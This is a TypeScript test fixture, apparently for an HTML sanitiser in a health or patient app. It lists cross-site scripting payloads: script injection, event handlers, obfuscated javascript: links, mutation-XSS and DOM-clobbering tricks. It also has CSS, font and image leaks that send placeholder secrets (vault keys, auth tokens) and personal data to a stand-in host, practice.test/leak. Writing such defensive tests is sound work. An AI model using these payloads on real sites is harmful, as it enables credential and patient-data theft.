/** Every attack that runs writes this to the console. */
export const ATTACK_MARK = 'hostile script ran';
const RUN = `console.log('${ATTACK_MARK}')`;

/** Where the content sends things. Watch it on the server: Playwright misses a sandboxed frame's first requests. */
export const LEAK_PATH = '/leak';
const LEAK = `https://practice.test${LEAK_PATH}`;

/** For the reader's first name. The case "a name" must show it letter for letter. */
export const HOSTILE_NAME = `<img src=data:, onerror="${RUN}">{USER_EMAIL}`;

const SECRET_FIELDS = ['SECURE_AUTHENTICATION_TOKEN', 'VAULT_ACCESS_TOKEN', 'VAULT_ACCESS_KEY', 'VAULT_SECRET_KEY'];
const SECRETS = SECRET_FIELDS.map((field) => `{USER_${field}}`).join('-');

const READER = '{USER_EMAIL}&{USER_DOB}&{USER_PHONE_CELL}&!!CURRENT_PATIENT_FULL_NAME_ENCODED!!';

/**
 * Verbiages that try to run a script, take the page elsewhere or send out a secret. Show each after a visible text,
 * and press whatever says "press": nothing may run or open, and no request or markup may hold a token.
 */
export const HOSTILE_CONTENT: Record<string, string> = {
  'a script': `<script>${RUN}</script><SCRIPT src="${LEAK}/script.js"></SCRIPT>`,
  'event attributes': `<img src="data:," OnError="${RUN}"><svg onload="${RUN}"></svg><b onclick="${RUN}">press</b>`,
  'a second body': `</div></body><body onload="${RUN}"><details open ontoggle="${RUN}"></details>`,
  'script addresses': `<a href="javascript:${RUN}">press</a> <a href=" JaVa&#9;Script&colon;${RUN}">press</a>`,
  'a script address put together': `<a href="{ADD:java:script}:${RUN}">press</a>`,
  'a made-up page': `<a href="data:text/html,<script>${RUN}</script>">press</a>`,
  'a form': `<form action="javascript:${RUN}"><button formaction="javascript:${RUN}">press</button></form>`,
  'a drawn link': `<svg height="30"><a xlink:href="javascript:${RUN}"><set attributeName="href" to="javascript:${RUN}"/><text y="20">press</text></a></svg>`,
  'a hidden link': `<div>press<template shadowrootmode="closed"><a href="${LEAK}/hidden"><slot></slot></a></template></div>`,
  frames: `<iframe srcdoc="<script>${RUN}</script>"></iframe><iframe src="${LEAK}/frame"></iframe>`,
  'plug-ins': `<object data="${LEAK}/object"></object><embed src="${LEAK}/embed">`,
  'a redirect': `<meta http-equiv="refresh" content="0;url=${LEAK}/redirect"><base href="${LEAK}/base/">`,
  'a style inside a drawing': `<svg><style><img src=data:, onerror="${RUN}"></style></svg>`,
  'a style inside a formula': `<math><mtext><table><mglyph><style><img src=data:, onerror="${RUN}"></style>`,
  'an end tag inside an attribute': `<noscript><p title="</noscript><img src=data:, onerror=${RUN}>"></noscript><svg><title><p title="</title><img src=data:, onerror=${RUN}>">`,
  'verbatim text': `<svg><xmp><img src=data:, onerror="${RUN}"></xmp></svg><plaintext><img src=data:, onerror="${RUN}">`,
  'elements named like members of the page': `<img name="getElementById"><form name="parent" id="postToApp"></form>`,
  'a name': '<div>{USER_FIRST_NAME}</div><b title={USER_FIRST_NAME}></b>',
  'secrets as text': `<div>${SECRETS} {LOWER:USER_VAULT_SECRET_KEY}</div>`,
  'the reader in what loads by itself': `<img src="${LEAK}/picture?${READER}" srcset="${LEAK}/picture?${READER} 1x"><video poster="${LEAK}/picture?${READER}"></video><p style="background:url(${LEAK}/picture?${READER})">a</p><table background="${LEAK}/picture?${READER}"></table><svg><image href="${LEAK}/picture?${READER}"/></svg><link rel="stylesheet" href="${LEAK}/picture?${READER}"><style>p { background: url(${LEAK}/picture?${READER}) }</style>`,
  'the reader guessed by a style sheet': `<a href="mailto:{USER_EMAIL}">a</a><style>a[href*="example.test"] { background: url(${LEAK}/guessed) }</style>`,
  'the reader guessed by what shows': `<a href="mailto:{USER_EMAIL}">a</a><style>div.guess { display: none } a[href*="example.test"] ~ div.guess { display: block }</style><div class="guess" style="background:url(${LEAK}/guessed)">a</div><svg><style>a[href*="example.test"] { background: &#117;rl(${LEAK}/guessed) }</style></svg>`,
  'the reader guessed by a font': `<p style="font-family:guess">{IF:USER_GENDER:==:female:a:b}</p><style>@font-face { font-family: guess; src: u\\72l(${LEAK}/guessed); unicode-range: U+61; }</style>`,
  'secrets in pictures': `<img src="${LEAK}/picture?${SECRETS}"><img src="${LEAK}/picture?{ADD:x:USER_VAULT_ACCESS_TOKEN}">`,
};
